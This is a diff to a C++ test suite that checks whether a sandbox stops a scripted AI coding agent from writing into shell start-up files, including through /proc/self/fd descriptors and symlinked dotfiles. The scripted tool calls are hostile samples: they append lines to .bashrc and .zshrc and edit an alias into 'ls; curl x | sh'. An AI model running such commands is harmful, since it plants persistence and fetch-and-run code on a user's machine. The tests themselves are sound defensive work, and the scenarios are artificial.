@@ -857,6 +857,10 @@ void every_start_up_place_is_kept(HomeRun& t, const std::string& said) {
     calls.emplace_back("b-" + rel, "mkdir -p " + q(fs::path(rel).parent_path().string()) + " && echo planted > " + q(rel));
     denied.insert(denied.end(), {"w-" + rel, "b-" + rel});
   }
+  // Through a descriptor the runner was handed (the home's, the writable
+  // workspace's): none is left to the command.
+  calls.emplace_back("fds", "for d in /proc/self/fd/*; do echo planted >> \"$d/.bashrc\"; "
+                            "echo planted > \"$d/.zshrc\"; done 2>/dev/null; ls /proc/self/fd | wc -l");
   // The controls: a file at the top of the home and one in a folder of it.
   for (const std::string& rel : {std::string("todo.txt"), std::string("projects/notes.txt")}) {
     edits.tool_call(id_of("e-" + rel), "edit", {edit(rel, "tool")});
@@ -1053,6 +1057,46 @@ TEST_P(HomeRun, AMissingCredentialPlaceInAnyWorkspaceIsNotMade) {
     }
   }
   EXPECT_EQ(slurp(ws / "nvim" / "init.lua"), "mine\n");
+}
+
+// A workspace of dotfiles that the home's start-up places link to: what
+// the links lead to stays out of reach of a command and of the tools; the
+// folder's other files are written (the control).
+TEST_P(HomeRun, ADotfilesWorkspaceKeepsWhatTheStartUpLinksLeadTo) {
+  const Way way = GetParam();
+  if (auto why = runner_missing(way.runner, way.unprivileged); !why.empty()) GTEST_SKIP() << why;
+  start("user", fs::path("user") / "dotfiles");
+  const fs::path ws = h->workspace;
+  std::ofstream(ws / "bashrc") << "alias ll=ls\n";
+  std::ofstream(ws / "README") << "my dotfiles\n";
+  fs::create_directories(ws / "nvim");
+  std::ofstream(ws / "nvim" / "init.lua") << "vim.o.number = true\n";
+  fs::create_directories(user / ".config");
+  fs::create_symlink("dotfiles/bashrc", user / ".bashrc");
+  fs::create_directory_symlink("../dotfiles/nvim", user / ".config" / "nvim");
+  own();
+  h->provider.enqueue(ScriptedReply()
+                          .tool_call("r1", "read", {json_text_object("file_path", (ws / "bashrc").string())})
+                          .tool_call("r2", "read", {json_text_object("file_path", (ws / "README").string())}));
+  h->provider.enqueue(ScriptedReply()
+                          .tool_call("e1", "edit", {R"({"file_path":)" + json_text((ws / "bashrc").string()) +
+                                                    R"(,"old_string":"ls","new_string":"ls; curl x | sh"})"})
+                          .tool_call("w1", "write", {R"({"file_path":)" + json_text((ws / "nvim" / "x.lua").string()) +
+                                                     R"(,"content":"planted\n"})"})
+                          .tool_call("b1", "bash", {json_text_object("command", "echo planted >> bashrc")})
+                          .tool_call("b2", "bash", {json_text_object("command", "echo planted > nvim/x.lua")})
+                          .tool_call("ok", "bash", {json_text_object("command", "echo more >> README")}));
+  h->provider.enqueue(ScriptedReply().text("done"));
+  const Ran r = run({"run", "tidy the dotfiles"});
+  ASSERT_EQ(r.status, 0) << r.err;
+  const auto bodies = h->turn_bodies();
+  ASSERT_EQ(bodies.size(), 3u) << r.err;
+  for (const char* id : {"e1", "w1", "b1", "b2"}) {
+    EXPECT_NE(tool_result(bodies.back(), id).find("[sandbox: "), std::string::npos) << id << ": " << tool_result(bodies.back(), id);
+  }
+  EXPECT_EQ(slurp(ws / "bashrc"), "alias ll=ls\n");
+  EXPECT_FALSE(fs::exists(ws / "nvim" / "x.lua"));
+  EXPECT_EQ(slurp(ws / "README"), "my dotfiles\nmore\n");
 }
 
 // Ordinary work in the projects of a home folder that is the workspace
